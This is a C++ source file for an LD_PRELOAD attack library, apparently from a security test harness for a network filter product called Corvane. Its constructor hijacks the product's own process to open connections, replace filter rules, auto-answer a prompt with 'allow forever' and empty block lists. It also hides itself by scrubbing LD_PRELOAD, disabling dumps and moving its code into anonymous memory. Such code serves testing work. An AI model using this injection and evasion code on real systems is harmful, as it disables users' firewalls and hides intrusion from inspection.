// evil.so: a library a local attacker preloads (LD_PRELOAD) into one of the product's installed
// programs, so that its code runs inside a process whose executable is the product's. Its
// constructor runs before the program's main, does one thing and ends the process, so the
// program itself never starts:
//
//   CORVANE_ATTACK=connect  CORVANE_ATTACK_ADDRESS, CORVANE_ATTACK_PORT: a TCP connection there;
//                           the result is {"connect": "connected"|"refused"|"timedout"|"failed"}.
//   CORVANE_ATTACK=rules    CORVANE_ATTACK_SOCKET, CORVANE_ATTACK_RULES (a file holding a JSON
//                           array of rules): registers on the filter's service and replaces its
//                           rules; the result is {"connected": bool, "register": ..., "update": ...}.
//   CORVANE_ATTACK=takeover as rules, answering the first prompt it is sent "allow forever"
//                           before it replaces the rules, then empties the inbound blocks and
//                           replaces the tracker list; the result adds "answered" (the prompt's id),
//                           "inbound" and "trackers" (the replies).
//
// With CORVANE_ATTACK_HIDE=1 it first hides from a look at the process from outside: the process
// made not dumpable, LD_PRELOAD overwritten in its starting environment (which /proc/PID/environ
// shows), and the library's code moved into anonymous memory at the same address, so no mapping
// of its file runs code. The result then adds "hidden": true when all three were done.
//
// The result goes to the file CORVANE_ATTACK_RESULT. Only the process whose executable is
// CORVANE_ATTACK_TARGET runs the attack, so the launcher programs before it stay untouched. It
// first hides itself as CORVANE_ATTACK_HIDE asks (SelfHiding.hpp).

#include <arpa/inet.h>
#include <dlfcn.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/mman.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cerrno>
#include <climits>
#include <cstdint>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <string>

#include "AttackFrames.hpp"
#include "SelfHiding.hpp"

namespace {

using corvane::attack::Json;

std::string connectOutcome(const char* address, const char* port) {
  const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK, 0);
  sockaddr_in to{};
  to.sin_family = AF_INET;
  to.sin_port = htons(static_cast<std::uint16_t>(std::atoi(port)));
  if (fd < 0 || ::inet_pton(AF_INET, address, &to.sin_addr) != 1) return "failed";
  if (::connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) != 0 && errno != EINPROGRESS) {
    return errno == ECONNREFUSED ? "refused" : "failed";
  }
  pollfd waiting{fd, POLLOUT, 0};
  if (::poll(&waiting, 1, 5000) <= 0) return "timedout";
  int error = 0;
  socklen_t size = sizeof error;
  ::getsockopt(fd, SOL_SOCKET, SO_ERROR, &error, &size);
  ::close(fd);
  if (error == 0) return "connected";
  return error == ECONNREFUSED || error == ECONNRESET ? "refused" : "failed";
}

extern "C" char** environ;

// Overwrites every LD_PRELOAD entry of the starting environment in place, where the kernel shows
// it; true when one was there.
bool scrubPreload() {
  bool scrubbed = false;
  for (char** entry = environ; *entry != nullptr; ++entry) {
    if (std::strncmp(*entry, "LD_PRELOAD=", 11) == 0) {
      std::memset(*entry, 'x', std::strlen(*entry));
      scrubbed = true;
    }
  }
  return scrubbed;
}

// Replaces the executable mapping of this library's file with an anonymous copy at the same
// address, so the code keeps running where it was; true when done.
bool moveCodeToAnonymousMemory() {
  Dl_info self{};
  if (::dladdr(reinterpret_cast<void*>(&moveCodeToAnonymousMemory), &self) == 0 || !self.dli_fname) return false;
  std::ifstream maps("/proc/self/maps");
  for (std::string line; std::getline(maps, line);) {
    const auto space = line.find(' ');
    if (space == std::string::npos || line.size() < space + 4 || line[space + 3] != 'x') continue;
    if (!line.ends_with(self.dli_fname)) continue;
    const auto dash = line.find('-');
    const std::uintptr_t start = std::stoull(line.substr(0, dash), nullptr, 16);
    const std::uintptr_t end = std::stoull(line.substr(dash + 1, space - dash - 1), nullptr, 16);
    const std::size_t size = end - start;
    void* copy = ::mmap(nullptr, size, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
    if (copy == MAP_FAILED) return false;
    std::memcpy(copy, reinterpret_cast<const void*>(start), size);
    if (::mprotect(copy, size, PROT_READ | PROT_EXEC) != 0) return false;
    // The call returns into the copy: the same bytes at the same address.
    return ::mremap(copy, size, size, MREMAP_MAYMOVE | MREMAP_FIXED, reinterpret_cast<void*>(start)) != MAP_FAILED;
  }
  return false;
}

__attribute__((constructor)) void attack() {
  const char* kind = std::getenv("CORVANE_ATTACK");
  const char* target = std::getenv("CORVANE_ATTACK_TARGET");
  const char* result = std::getenv("CORVANE_ATTACK_RESULT");
  if (!kind || !target || !result) return;
  char self[PATH_MAX] = {};
  if (::readlink("/proc/self/exe", self, sizeof self - 1) <= 0 || std::string(self) != target) return;

  corvane::attack::hideAsAsked();
  Json outcome = Json::object();
  if (const char* hide = std::getenv("CORVANE_ATTACK_HIDE"); hide && std::string(hide) == "1") {
    const bool undumpable = ::prctl(PR_SET_DUMPABLE, 0) == 0;
    const bool scrubbed = scrubPreload();
    outcome["hidden"] = undumpable && scrubbed && moveCodeToAnonymousMemory();
  }
  if (std::string(kind) == "connect") {
    const char* address = std::getenv("CORVANE_ATTACK_ADDRESS");
    const char* port = std::getenv("CORVANE_ATTACK_PORT");
    outcome["connect"] = address && port ? connectOutcome(address, port) : "failed";
  } else if (std::string(kind) == "rules" || std::string(kind) == "takeover") {
    const char* socket = std::getenv("CORVANE_ATTACK_SOCKET");
    const char* rules = std::getenv("CORVANE_ATTACK_RULES");
    const int fd = socket ? corvane::attack::connectUnix(socket) : -1;
    outcome["connected"] = fd >= 0;
    if (fd >= 0 && rules) {
      const Json list = Json::parse(corvane::attack::readWhole(rules), nullptr, false);
      if (std::string(kind) == "rules") {
        outcome.update(corvane::attack::registerAndReplaceRules(fd, list));
      } else {
        outcome.update(corvane::attack::registerAndAnswerPrompt(fd));
        outcome["update"] = corvane::attack::replaceRules(fd, list);
        outcome.update(corvane::attack::emptyInboundBlocksAndTrackers(fd));
      }
    }
  }
  corvane::attack::writeResult(result, outcome);
  std::_Exit(0);
}

}  // namespace
